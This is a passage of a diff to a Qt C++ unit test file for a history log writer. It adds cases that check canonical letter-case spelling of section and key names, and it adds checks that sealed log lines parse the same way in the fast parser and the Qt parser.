+    QTest::addColumn<QString>("spelledKey");
+    QTest::newRow("the target name as the store reads it") << "Target2" << "targetname" << "" << "Target2" << "TargetName";
+    QTest::newRow("the limit keys as a save writes them")
+        << "HallTemperaturelimits0" << "endtime" << "HallTemperature" << "HallTemperatureLimits0" << "Endtime";
+    QTest::newRow("an editor's letter case") << "DEVICE3" << "CAPTIONINTERVAL" << "" << "device3" << "CaptionInterval";
+    QTest::newRow("the count") << "General" << "numberof" << "" << "general" << "NumberOf";
+    QTest::newRow("a device called Target") << "targetlimits1" << "MAXLIMIT" << "Target" << "TargetLimits1" << "Maxlimit";
+    QTest::newRow("another device's limits") << "pumplimits2" << "minlimit" << "HallTemperature" << "pumpLimits2"
+                                             << "Minlimit";
+    QTest::newRow("a priority record") << "priority0" << "usesms" << "" << "Priority0" << "UseSMS";
+    QTest::newRow("names the layout does not know") << "Notes" << "comment" << "" << "Notes" << "comment";
+    QTest::newRow("a word without its number") << "target" << "gsm" << "" << "target" << "GSM";
+}
+
+void TestHistory::oneSpellingPerKey()
+{
+    QFETCH(QString, section);
+    QFETCH(QString, key);
+    QFETCH(QString, device);
+    QFETCH(QString, spelledSection);
+    QFETCH(QString, spelledKey);
+    QCOMPARE(EntrySpelling::section(section, device), spelledSection);
+    QCOMPARE(EntrySpelling::key(key), spelledKey);
+    // As the writer puts it into the file; an entry read keeps what it says.
+    QTemporaryDir dir;
+    HistoryWriter writer(dir.path());
+    HistoryEntry entry = deviceEntry(device.isEmpty() ? QStringLiteral("T") : device);
+    entry.changes = {KeyChange{section, key, std::nullopt, QStringLiteral("1")}};
+    entry.sectionsAdded = {section};
+    QCOMPARE(writer.append(entry), std::nullopt);
+    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
+    QCOMPARE(written.size(), 1);
+    QCOMPARE(written.first().changes.first().key, spelledKey);
+    QCOMPARE(written.first().changes.first().section, spelledSection);
+    QCOMPARE(written.first().sectionsAdded, QStringList{spelledSection});
+    QCOMPARE(HistoryEntry::fromJsonLine(entry.jsonLine())->changes.first().key, key);
 }
 
 namespace {
@@ -550,7 +1138,7 @@ void TestHistory::tornTailReadOnceGrown()
     HistoryEntry b = deviceEntry(QStringLiteral("B"));
     b.sequence = 2;
     b.previousDigest = HistoryEntry::lineDigest(whole.trimmed());
-    const QByteArray line = b.jsonLine();
+    const QByteArray line = HistoryEntry::sealed(b.jsonLine()); // as the writer seals it
     file.write(line.left(line.size() / 2));
     file.flush();
     for (int round = 0; round < 2; ++round) {
@@ -806,6 +1394,7 @@ void TestHistory::fastParserReadsAsQt_data()
     entry.state.records = {{QStringLiteral("1"), QStringLiteral("8:00")}, {QStringLiteral("2"), QString()}};
     const QByteArray whole = entry.jsonLine();
     QTest::newRow("a console's entry") << whole;
+    QTest::newRow("a console's entry, sealed") << HistoryEntry::sealed(whole);
     HistoryEntry utc = entry;
     utc.time = QDateTime(QDate(2026, 1, 1), QTime(0, 0), Qt::UTC);
     QTest::newRow("in UTC") << utc.jsonLine();
@@ -874,6 +1463,7 @@ void TestHistory::fastParserReadsAsQt()
     QCOMPARE(fast->host, qt->host);
     QCOMPARE(fast->programVersion, qt->programVersion);
     QCOMPARE(fast->gap, qt->gap);
+    QCOMPARE(fast->seal, qt->seal);
     QCOMPARE(fast->file, qt->file);
     QCOMPARE(fast->unit, qt->unit);
     QCOMPARE(fast->deviceName, qt->deviceName);
